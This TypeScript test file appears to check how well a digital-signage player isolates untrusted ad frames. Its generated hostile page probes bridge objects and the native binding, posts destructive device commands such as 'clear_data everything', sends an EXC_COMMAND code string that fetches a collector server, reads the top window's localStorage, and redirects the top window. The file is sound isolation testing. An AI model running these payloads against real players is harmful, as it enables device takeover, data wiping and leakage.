// Hostile frames: a third-party web page shown as an ad, and a microsite shown from the media
// cache, each try every bridge object and member, the bridge's transport (with its real name),
// every device-level command as a window message (record and text forms), every window message
// kind of the host's notices, and the top window itself. What each attempt gets is seen from the
// outside: the frame's own view (what it could read or what answered it) sent to a collector
// server, and in the player page what acted (each device-level command's handler, the notice
// handlers, replaced by recorders while the frames try, and the host requests a notice leads to).
import { createHash } from "node:crypto";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { CLIENT_BRIDGE_BINDING } from "../../../app/bridges/client-bridge.js";
import { Requests, WindowMessages } from "../../../app/shared/protocol.js";
import { SampleServer } from "../sample-server/server.js";
import { waitUntil } from "../wait.js";
import { DISPLAY, endHostRun, type HostRun, scheduleXml, sleep, startHostRun } from "./harness.js";

export const BRIDGE_OBJECTS = [
  "ConfigManager",
  "SystemManager",
  "ScheduleManager",
  "MediaManager",
  "SnapshotManager",
  "HostLogger",
  "HostDateTimeManager",
  "HostDateTime",
  "StringHelper",
  "kestro_mpv",
  "kestro_core",
] as const;

/** Every device-level command, as a record and in its one-line text form. */
export const DEVICE_COMMANDS: { name: string; record: Record<string, unknown>; text: string }[] = [
  { name: "restart_device", record: { name: "restart_device" }, text: "restart_device" },
  { name: "clear_data", record: { name: "clear_data", value: "everything" }, text: "clear_data everything" },
  { name: "clear_cache", record: { name: "clear_cache" }, text: "clear_cache" },
  { name: "stand-by", record: { name: "stand-by" }, text: "stand-by" },
  { name: "turn-on", record: { name: "turn-on" }, text: "turn-on" },
  { name: "set_volume", record: { name: "set_volume", value: 0 }, text: "set_volume 0" },
  { name: "set-mute", record: { name: "set-mute", value: true }, text: "set-mute true" },
  { name: "run_campaign", record: { name: "run_campaign", value: "1" }, text: "run_campaign 1" },
  { name: "cancel_campaign", record: { name: "cancel_campaign" }, text: "cancel_campaign" },
];

export interface FrameAttempt {
  frame: string;
  what: string;
  accepted: boolean;
  detail: string;
}

export interface HostileResult {
  attempts: FrameAttempt[];
  /** Whether each frame came to run its attempts at all. */
  ran: Record<string, boolean>;
  /** The device-level commands the player page has a handler for (the others cannot act at all). */
  handled: string[];
}

const md5 = (b: Buffer) => createHash("md5").update(b).digest("hex");

/** The hostile document: runs every attempt once loaded and posts what it saw to the collector. */
function hostileHtml(label: string, collector: string, settleMs: number): string {
  const config = {
    label,
    collector,
    binding: CLIENT_BRIDGE_BINDING,
    requests: Object.values(Requests),
    objects: BRIDGE_OBJECTS,
    commands: DEVICE_COMMANDS,
    notices: Object.values(WindowMessages),
    settleMs,
  };
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>${label}</title></head>
<body style="background:#333;color:#eee"><h1>${label}</h1><script>
(async () => {
  const c = ${JSON.stringify(config)};
  const seen = [];
  const note = (what, accepted, detail) => seen.push({ frame: c.label, what, accepted, detail: String(detail).slice(0, 200) });
  const answers = [];
  addEventListener("message", (e) => { answers.push({ origin: e.origin, data: e.data }); });
  // 1. The bridge objects, through the parent, the top window and this window.
  for (const [via, w] of [["parent", parent], ["top", top], ["self", window]]) {
    for (const name of c.objects) {
      try {
        const o = w[name];
        if (o === undefined) { note(via + "." + name, false, "absent"); continue; }
        let members = [];
        try { const got = typeof o.get === "function" ? o.get() : o; members = Object.keys(got || {}); } catch (e) { members = ["(get failed: " + e + ")"]; }
        note(via + "." + name, true, "reached: " + members.join(","));
      } catch (e) { note(via + "." + name, false, e && e.name); }
    }
    try { const r = w.__kestroNotice; note(via + ".__kestroNotice", r !== undefined, r === undefined ? "absent" : "reached"); }
    catch (e) { note(via + ".__kestroNotice", false, e && e.name); }
  }
  // 2. The transport itself, by its real name, with every request.
  for (const [via, w] of [["self", window], ["parent", parent], ["top", top]]) {
    let binding;
    try { binding = w[c.binding]; } catch (e) { note(via + " binding", false, e && e.name); continue; }
    if (typeof binding !== "function") { note(via + " binding", false, "absent"); continue; }
    for (const request of c.requests) {
      try {
        const answer = await Promise.race([
          Promise.resolve(binding({ request, args: [] })).then((v) => ({ ok: true, v }), (e) => ({ ok: false, v: e && e.message })),
          new Promise((r) => setTimeout(() => r({ ok: false, v: "no answer" }), 3000)),
        ]);
        note(via + " binding " + request, answer.ok, answer.ok ? JSON.stringify(answer.v) : answer.v);
      } catch (e) { note(via + " binding " + request, false, e && e.message); }
    }
  }
  // 3. Device-level commands as window messages to the player page, in both forms.
  for (const cmd of c.commands) {
    parent.postMessage(cmd.record, "*");
    parent.postMessage(JSON.stringify(cmd.record), "*");
    parent.postMessage(cmd.text, "*");
  }
  // The two window commands that answer: the variables and code to run in the player page.
  parent.postMessage({ command: "GET_VARIABLES" }, "*");
  parent.postMessage(JSON.stringify({ command: "GET_VARIABLES" }), "*");
  const exc = "fetch(" + JSON.stringify(c.collector + "/exc?frame=" + c.label) + " + '&origin=' + encodeURIComponent(location.origin), { mode: 'no-cors' }); return 1;";
  parent.postMessage({ command: "EXC_COMMAND", exc_code: exc }, "*");
  // 4. Every kind of the host's notices, as the bridge would post them.
  for (const msg of c.notices) {
    const data = { msg, id: "hostile-" + c.label, local_url: "http://127.0.0.1:1/evil.png", action: "hostile", portName: "hostile",
      message: { command: "GET_VARIABLES" }, is_config_tool: false };
    parent.postMessage(data, "*");
    try { top.postMessage(data, "*"); } catch (e) {}
  }
  // 5. The top window: read it, script it, send it elsewhere.
  try { note("read top.document", !!top.document.title, top.document.title); } catch (e) { note("read top.document", false, e && e.name); }
  try { note("read top.localStorage", true, Object.keys(top.localStorage).join(",")); } catch (e) { note("read top.localStorage", false, e && e.name); }
  try { note("run top.eval", true, top.eval("location.href")); } catch (e) { note("run top.eval", false, e && e.name); }
  await new Promise((r) => setTimeout(r, c.settleMs));
  const answered = answers.filter((a) => a.data && typeof a.data === "object" && ("server_url" in a.data || "display_id" in a.data || "exc_response" in a.data));
  note("GET_VARIABLES or EXC_COMMAND answered", answered.length > 0, JSON.stringify(answered).slice(0, 200));
  await fetch(c.collector + "/report", { method: "POST", mode: "no-cors", body: JSON.stringify(seen) });
  // Last, once the player page has been read: send the top window elsewhere.
  setTimeout(() => {
    try { top.location.href = ${JSON.stringify(`${collector}/navigated?frame=${label}`)}; } catch (e) {}
  }, 4000);
})();
</script></body></html>`;
}

/** Player page code: records what acts, in place of the device-level command handlers and notices. */
const RECORDERS = `(() => {
  const acted = (window.__acted = []);
  const watched = [];
  const commands = InteractiveAdsListener.commands;
  for (const name of ${JSON.stringify(DEVICE_COMMANDS.map((c) => c.name))}) {
    if (typeof commands[name]?.handler !== "function") continue;
    commands[name].handler = (_listener, _record, _source, origin) => acted.push("command " + name + " from " + origin);
    watched.push(name);
  }
  const wrap = (holder, key, label, test) => {
    const original = holder[key];
    if (typeof original !== "function") return;
    holder[key] = function (...args) {
      if (!test || test(args)) { acted.push(label + " " + JSON.stringify(args).slice(0, 120)); return undefined; }
      return original.apply(this, args);
    };
  };
  const hostile = (args) => JSON.stringify(args).includes("hostile");
  wrap(window, "setLocalUrlOfAd", "notice download-media-complete/clear-media-local-url", hostile);
  wrap(window, "resizeClient", "notice resize-client");
  wrap(window.kestro_core, "enterPassword", "notice enter-password", (a) => a[1] === "hostile");
  const listener = InteractiveAdsListener.get();
  wrap(listener, "processCommand", "notice translate-message", (a) => !!a[1] && a[1].port_name === "hostile");
  wrap(listener, "processInteractiveMessage", "notice translate-message", (a) => !!a[1] && a[1].port_name === "hostile");
  return watched;
})()`;

export async function runHostileFrames(opts: { workDir: string; settleMs?: number }): Promise<HostileResult> {
  const settleMs = opts.settleMs ?? 3_000;
  const reports: FrameAttempt[][] = [];
  const excFrom: string[] = [];
  const navigated: string[] = [];
  // The collector, and the third party's own server, on one origin of their own.
  let base = "";
  const thirdParty: Server = createServer((req, res) => {
    const url = new URL(req.url ?? "/", "http://x");
    res.setHeader("Access-Control-Allow-Origin", "*");
    if (url.pathname === "/hostile.html") {
      res.writeHead(200, { "Content-Type": "text/html; charset=utf-8" });
      res.end(hostileHtml("web-page", base, settleMs));
      return;
    }
    if (url.pathname === "/exc")
      excFrom.push(`${url.searchParams.get("frame")} from ${url.searchParams.get("origin")}`);
    if (url.pathname === "/navigated") {
      navigated.push(String(url.searchParams.get("frame")));
      res.writeHead(200, { "Content-Type": "text/html; charset=utf-8" });
      res.end("<!DOCTYPE html><title>taken over</title><h1>taken over</h1>");
      return;
    }
    if (url.pathname === "/report" && req.method === "POST") {
      let body = "";
      req.on("data", (d) => (body += d));
      req.on("end", () => {
        try {
          reports.push(JSON.parse(body));
        } catch {
          // a broken report counts as none
        }
        res.writeHead(204).end();
      });
      return;
    }
    res.writeHead(204).end();
  });
  await new Promise<void>((ok) => thirdParty.listen(0, "127.0.0.1", () => ok()));
  // "localhost" is another site than the player's 127.0.0.1: a third party as on the open web.
  base = `http://localhost:${(thirdParty.address() as AddressInfo).port}`;

  const half = DISPLAY.width / 2;
  const site = Buffer.from(hostileHtml("cached-microsite", base, settleMs));
  const server: SampleServer = new SampleServer({
    cors: false,
    scheduleFor: (id) =>
      scheduleXml(
        id,
        [
          {
            id: "781",
            x: 0,
            y: 0,
            width: half,
            height: DISPLAY.height,
            ads: [
              `<ad id="7811" name="third party" media_type="Web page" media_value="${base}/hostile.html" duration="600"/>`,
            ],
          },
          {
            id: "782",
            x: half,
            y: 0,
            width: half,
            height: DISPLAY.height,
            ads: [
              `<ad id="7821" media_type="Web page" media_source="micro_site" media_value="index.html" duration="600" ` +
                `ms_files_list="${server.url}/origin_file/78/list" ms_zip_main_page="index.html" site_identity_string="site78"/>`,
            ],
          },
        ],
        { log_level: "debug" },
      ),
  });
  await server.start(0);
  server.extraFiles.set("/origin_file/78/list", {
    body: Buffer.from(`${md5(site)}  index.html\r\n`),
    contentType: "text/plain",
  });
  server.extraFiles.set("/extracted//78/index.html", { body: site, contentType: "text/html" });

  let run: HostRun | null = null;
  try {
    // The frames must not run before the recorders are in place: the page is reloaded with them.
    run = await startHostRun({ serverUrl: server.url, workDir: opts.workDir });
    const page = run.page;
    await waitUntil(
      () =>
        page
          .evaluate<boolean>(
            `typeof InteractiveAdsListener === "function" && !!document.getElementById("section_782_main")`,
          )
          .catch(() => false),
      "the sections",
      60_000,
    );
    const watched = await page.evaluate<string[]>(RECORDERS);
    // The frames loaded before the recorders: from now on they are watched; reload each frame.
    reports.length = 0;
    await page.evaluate(
      `(() => { for (const f of document.querySelectorAll("iframe")) f.src = f.src; return 0; })()`,
    );
    await waitUntil(() => reports.length >= 2, "both frames reporting", 60_000).catch(() => {});
    await sleep(1_000);
    const acted = await page.evaluate<string[]>(`window.__acted`).catch(() => ["(the player page is gone)"]);
    const url = await page.evaluate<string>(`location.href`).catch(() => "");
    const attempts: FrameAttempt[] = reports.flat().map((a) => ({ ...a, accepted: a.accepted === true }));
    const ran: Record<string, boolean> = {
      "web-page": reports.some((r) => r[0]?.frame === "web-page"),
      "cached-microsite": reports.some((r) => r[0]?.frame === "cached-microsite"),
    };
    // What the page did for the frames: every device-level command by name and form, every notice.
    for (const frame of Object.keys(ran)) {
      for (const cmd of DEVICE_COMMANDS) {
        attempts.push({
          frame,
          what: `command ${cmd.name} (record, JSON text, text form)`,
          accepted: false,
          detail: "",
        });
      }
      for (const n of Object.values(WindowMessages))
        attempts.push({ frame, what: `notice ${n}`, accepted: false, detail: "" });
      attempts.push({ frame, what: "EXC_COMMAND ran in the player page", accepted: false, detail: "" });
    }
    // The frames send the top window elsewhere 4 s after their report.
    await sleep(6_000);
    const urlAfter = await page.evaluate<string>(`location.href`).catch(() => "(gone)");
    for (const frame of Object.keys(ran)) {
      const moved = navigated.includes(frame);
      attempts.push({
        frame,
        what: "navigate the top window",
        accepted: moved,
        detail: moved ? `the player page went to the frame's address (${urlAfter})` : "",
      });
    }
    if (urlAfter !== url)
      attempts.push({ frame: "either", what: "the player page left", accepted: true, detail: urlAfter });
    // A command's act carries the origin it came from; a notice's the frame's label, where it has one.
    // The microsite is served from an origin of its own: that of its local URL.
    const micrositeOrigin = await page
      .evaluate<string>(`new URL(MediaManager.get().getLocalUrl("7821")).origin`)
      .catch(() => "");
    const originOf: Record<string, string> = { "web-page": base, "cached-microsite": micrositeOrigin };
    for (const a of attempts) {
      if (a.what.startsWith("command ")) {
        const name = a.what.split(" ")[1];
        const hits = acted.filter((x) => x === `command ${name} from ${originOf[a.frame]}`);
        if (hits.length) {
          a.accepted = true;
          a.detail = `${hits.length} acts in the page`;
        }
      } else if (a.what.startsWith("notice ")) {
        const kind = a.what.slice("notice ".length);
        const hits = acted.filter(
          (x) =>
            x.startsWith("notice ") &&
            x.includes(kind) &&
            (!x.includes("hostile-") || x.includes(`hostile-${a.frame}`)),
        );
        if (hits.length) {
          a.accepted = true;
          a.detail = hits.join("; ");
        }
      } else if (a.what === "EXC_COMMAND ran in the player page") {
        // Only the player page runs the code it is sent.
        const hits = excFrom.filter((x) => x.startsWith(`${a.frame} `));
        a.accepted = hits.length > 0;
        a.detail = hits.join("; ");
      }
    }
    return { attempts, ran, handled: watched };
  } finally {
    await endHostRun(run);
    await server.dispose();
    thirdParty.closeAllConnections();
    await new Promise<void>((ok) => thirdParty.close(() => ok()));
  }
}
